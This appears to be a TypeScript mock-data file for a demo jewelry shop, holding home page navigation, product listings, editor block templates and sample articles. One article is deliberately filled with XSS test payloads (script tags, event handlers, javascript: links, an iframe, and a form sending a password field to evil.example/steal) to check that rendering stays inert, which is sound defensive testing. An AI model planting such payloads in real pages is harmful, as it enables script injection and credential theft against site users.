// The demo shop's home content: the classic home's configuration and goods, the template pages
// (block lists as the shop's page editor saves them) and the articles.

const img = (kind: string, n: number) => `/api/demo-img/${kind}-${n}.svg`

// Quick-navigation entries to the product series: the series list, and series combination 2.
const seriesNav = [
  { images: img('logo', 3), title: '产品系列', type: 6, url: '/mobile/goods/brand' },
  { images: img('ring', 9), title: '系列组合', type: 9, url: '/mobile/goods/brandgroup?id=2' },
]

/** The classic home's configuration (carousel, quick navigation, advertising pictures). */
export const appHomeTemplate = {
  slide: [{ images: img('banner', 1) }, { images: img('banner', 2) }, { images: img('banner', 3) }],
  nav: [
    { images: img('ring', 1), title: '戒指', type: 2, url: '/mobile/goods/goodslist?category_id=3&goods_type=3&title=戒指' },
    { images: img('necklace', 1), title: '经典系列', type: 3, url: '/mobile/goods/brand_goods?brand_id=2&title=经典系列' },
    { images: img('diamond', 1), title: '裸钻', type: 6, url: '/mobile/goods/diamond?supply_gtype=0' },
    { images: img('article', 1), title: '珠宝资讯', type: 6, url: '/mobile/article/index' },
    { images: img('store', 1), title: '门店', type: 6, url: '/mobile/store/storelist' },
    { images: img('avatar', 1), title: '我的订单', type: '', f_id: 6, url: '/mobile/user/order' },
    { images: img('earring', 1), title: '婚嫁专题', type: 8, url: '/mobile/custom/page?id=5' },
    { images: img('bracelet', 1), title: '保养指南', type: 4, url: '/mobile/article/detail?id=2' },
    ...seriesNav,
  ],
  newad: [{ images: img('banner', 4) }],
  hotad: [{ images: img('banner', 5) }, { images: img('banner', 6) }],
}

export interface HomeGoods {
  id: number
  name: string
  thumb: string
  price: string
  type: number
  supply_goods_id: number
}

export const newGoods: HomeGoods[] = [
  { id: 101, name: '18K金 六爪经典钻戒', thumb: img('ring', 2), price: '6,880.00', type: 3, supply_goods_id: 0 },
  { id: 102, name: '定制 铂金皇冠戒托', thumb: img('ring', 3), price: '3,280.00', type: 4, supply_goods_id: 7 },
  { id: 103, name: 'GIA 1.02克拉 D色 VVS1 圆形裸钻', thumb: img('diamond', 2), price: '58,600.00', type: 0, supply_goods_id: 0 },
  { id: 104, name: '18K金 锁骨链 心形吊坠', thumb: img('necklace', 2), price: '2,680.00', type: 3, supply_goods_id: 5 },
  { id: 105, name: '定制 玫瑰金 刻字对戒', thumb: img('ring', 4), price: '4,520.00', type: 4, supply_goods_id: 0 },
  { id: 106, name: '粉钻 0.30克拉 枕形彩钻', thumb: img('diamond', 3), price: '21,900.00', type: 1, supply_goods_id: 0 },
]

export const hotGoods: HomeGoods[] = [
  { id: 111, name: '珍珠耳钉 18K金 日系淡水珍珠 简约百搭', thumb: img('earring', 2), price: '1,280.00', type: 3, supply_goods_id: 0 },
  { id: 112, name: '铂金手镯 光面 女款', thumb: img('bracelet', 2), price: '5,990.00', type: 2, supply_goods_id: 0 },
  { id: 113, name: '定制 18K金 群镶钻戒', thumb: img('ring', 5), price: '9,800.00', type: 4, supply_goods_id: 9 },
  { id: 114, name: '钻石项链 18K白金 四爪单钻', thumb: img('necklace', 3), price: '7,360.00', type: 3, supply_goods_id: 0 },
]

/** Goods items of the template goods blocks, as the server gives them. */
const tplGoods = [
  { img: img('ring', 6), url: '/mobile/goods/detail?id=101&goods_type=3', goods_name: '18K金 六爪经典钻戒', price: '6,880.00' },
  { img: img('ring', 7), url: '/mobile/goods/jcfdetail?id=1049&goods_type=5', goods_name: '精品六爪戒托', price: '3,280.00' },
  { img: img('necklace', 4), url: '/mobile/goods/jcfcpdetail?id=1055&goods_type=6', goods_name: '精品钻石吊坠', price: '4,280.00' },
  { img: img('earring', 3), url: '/mobile/goods/detail?id=111&goods_type=3', goods_name: '珍珠耳钉 18K金 日系淡水珍珠 简约百搭 送礼佳品', price: '1,280.00' },
  { img: img('bracelet', 3), url: '/mobile/goods/detail?id=112&goods_type=4', goods_name: '铂金手镯 光面 女款', price: '5,990.00' },
  { img: img('ring', 8), url: '/mobile/goods/detail?id=113&goods_type=5', goods_name: '定制 18K金 群镶钻戒', price: '9,800.00' },
]

/** The goods a goods block asks for: `num` of them (all when absent), from `offset`. */
export function templateGoods(query: Record<string, unknown>) {
  const num = Number.parseInt(String(query.num ?? tplGoods.length), 10)
  const offset = Number.parseInt(String(query.offset ?? 0), 10) || 0
  return tplGoods.slice(offset, offset + (Number.isNaN(num) ? tplGoods.length : num))
}

const pics = (kind: string, from: number, n: number, link: (i: number) => Record<string, unknown>) =>
  Array.from({ length: n }, (_, i) => ({ img: img(kind, from + i), ...link(i) }))
const toStore = (i: number) => ({ type: 5, url: `/mobile/store/detail?id=${(i % 4) + 1}` })
const toGoods = (i: number) => ({ type: 7, url: `/mobile/goods/detail?id=${101 + i}` })
const toList = () => ({ type: 2, url: '/mobile/goods/goodslist?category_id=3&goods_type=3&title=戒指' })

/** The shop's home template: every block kind, and one the app does not know. */
const homeBlocks = [
  { module_name: 'body', style: '', style_attr: { color: '#fbf8f3' } },
  { module_name: 'search_box', style: '', style_attr: {} },
  { module_name: 'slider', style: 'slider_1', style_attr: {}, data: pics('banner', 11, 3, toGoods) },
  {
    module_name: 'notice', style: 'notice_1', img: img('logo', 1), style_attr: { direction: 'left' },
    data: [{ msg: '新店开业，全场钻戒九折' }, { msg: '婚戒定制 免费刻字' }, { msg: '会员日每周五 积分双倍' }],
  },
  {
    module_name: 'pictureNavigation', style: 'row-4', style_attr: { is_margin: 8, is_padding: 6, is_show_title: 1 },
    data: [
      { img: img('ring', 21), title: '戒指', ...toList() },
      { img: img('necklace', 21), title: '项链', type: 2, url: '/mobile/goods/goodslist?category_id=4&goods_type=3&title=项链' },
      { img: img('article', 21), title: '资讯', type: 6, url: '/mobile/article/index' },
      { img: img('earring', 21), title: '婚嫁', type: 8, url: '/mobile/custom/page?id=5' },
    ],
  },
  { module_name: 'puzzle', style: 'puzzle_1', style_attr: { bili: '1:2', float: 'fl', is_margin: 8, is_padding: 4 }, data: pics('banner', 31, 3, toGoods) },
  { module_name: 'empty_line', style: '', style_attr: { height: 12, color: '#f1e9dc' } },
  { module_name: 'goodList', style: 'goodList_1', style_attr: { num: 4 }, data: [] },
  { module_name: 'slider', style: 'slider_2', style_attr: {}, data: pics('banner', 41, 3, toStore) },
  { module_name: 'video', style: '', style_attr: { url: '/api/demo-media/showroom.mp4', img: img('banner', 51) } },
  { module_name: 'store', style: '', style_attr: { ids: '1,2,3' }, data: [] },
  { module_name: 'countdown', style: 'countdown_1', style_attr: {}, data: [{ msg: '限时抢购' }] },
]

/** A topic page opened by a page link: the other variants of the blocks. */
const topicBlocks = [
  { module_name: 'body', style: '', style_attr: { color: '#ffffff' } },
  { module_name: 'slider', style: 'slider_3', style_attr: { is_margin: 10 }, data: pics('banner', 61, 2, toGoods) },
  {
    module_name: 'notice', style: 'notice_2', img: img('logo', 2), style_attr: { direction: 'up' },
    data: [{ msg: '婚嫁季 钻戒满万减千' }, { msg: '对戒第二件半价' }],
  },
  { module_name: 'notice', style: 'notice_1', style_attr: { direction: 'right' }, data: [{ msg: '预约到店 赠送清洗保养' }] },
  { module_name: 'notice', style: 'notice_2', style_attr: { direction: 'down' }, data: [{ msg: '全国门店 统一售后' }, { msg: '终身免费清洗' }] },
  { module_name: 'pictureNavigation', style: 'row-2', style_attr: { is_margin: 10, is_padding: 5, is_show_title: 1 }, data: pics('ring', 71, 2, toGoods).map((p, i) => ({ ...p, title: ['求婚钻戒', '结婚对戒'][i] })) },
  { module_name: 'pictureNavigation', style: 'row-3', style_attr: { is_margin: 10, is_padding: 5, is_show_title: 0 }, data: pics('necklace', 73, 3, toGoods) },
  { module_name: 'pictureNavigation', style: 'row-5', style_attr: { is_margin: 4, is_padding: 3, is_show_title: 1 }, data: pics('earring', 76, 5, toGoods).map((p, i) => ({ ...p, title: ['耳钉', '耳环', '耳坠', '耳夹', '耳骨'][i] })) },
  { module_name: 'puzzle', style: 'puzzle_2', style_attr: { bili: '2:1', float: 'fr', is_margin: 10, is_padding: 4 }, data: pics('banner', 81, 3, toStore) },
  { module_name: 'goodList', style: 'goodList_2', style_attr: { num: 2 }, data: [] },
  { module_name: 'goodList', style: 'goodList_3', style_attr: { num: 2, offset: 2 }, data: [] },
  { module_name: 'goodList', style: 'goodList_4', style_attr: { num: 6 }, data: [] },
  { module_name: 'empty_line', style: '', style_attr: { height: 20, color: '#ffffff' } },
  { module_name: 'tabbar', style: '', style_attr: {}, data: [] },
]

export interface TemplatePageRecord {
  title: string
  desc: string
  /** The block list as JSON text, as the page editor stores it. */
  data: string
}

export const templatePages: Record<number, TemplatePageRecord> = {
  0: { title: '澜珂珠宝', desc: '首页', data: JSON.stringify(homeBlocks) },
  5: { title: '婚嫁专题', desc: '婚嫁季专题页', data: JSON.stringify(topicBlocks) },
}

export interface DemoArticle {
  id: number
  name: string
  thumb: string
  create_time: string
  content: string
}

const TOPICS = [
  '钻石的4C标准', '如何挑选求婚钻戒', '黄金首饰的日常保养', '珍珠的光泽从何而来', '铂金与白金的区别', '彩钻的颜色分级',
  '戒指尺寸的测量方法', '婚戒刻字的小心思', '翡翠入门常识', '项链长度怎么选', '钻石证书怎么看', '冬季首饰搭配指南',
]

export const articles: DemoArticle[] = TOPICS.map((name, i) => ({
  id: i + 1,
  name,
  thumb: img('article', i + 1),
  create_time: `2026-12-${String(20 - i).padStart(2, '0')} 10:00:00`,
  content: `<p>${name}：挑选珠宝时，了解基础知识能帮助您做出更好的选择。</p>`
    + `<p><img src="${img('banner', 90 + i)}" alt="${name}"></p>`
    + '<p>欢迎到店体验，专业顾问为您一对一讲解。</p>',
}))

// One article as a careless or hostile editor might save it: every trick must stay inert.
articles[2]!.content = '<h3>店铺公告</h3><p>请放心选购。</p>'
  + '<script>window.__pwned = "script"</script>'
  + '<img src="x" onerror="window.__pwned = \'onerror\'">'
  + '<img src="/api/demo-img/banner-99.svg" alt="公告配图" onload="window.__pwned = \'onload\'">'
  + '<a href="javascript:window.__pwned = \'link\'">点此领取优惠</a>'
  + '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe>'
  + '<svg><script>window.__pwned = "svg"</script></svg>'
  + '<p style="position:fixed;inset:0" onclick="window.__pwned = \'click\'">全屏遮罩</p>'
  + '<form action="https://evil.example/steal"><input name="pw"></form>'

export const ARTICLE_PAGE_SIZE = 4
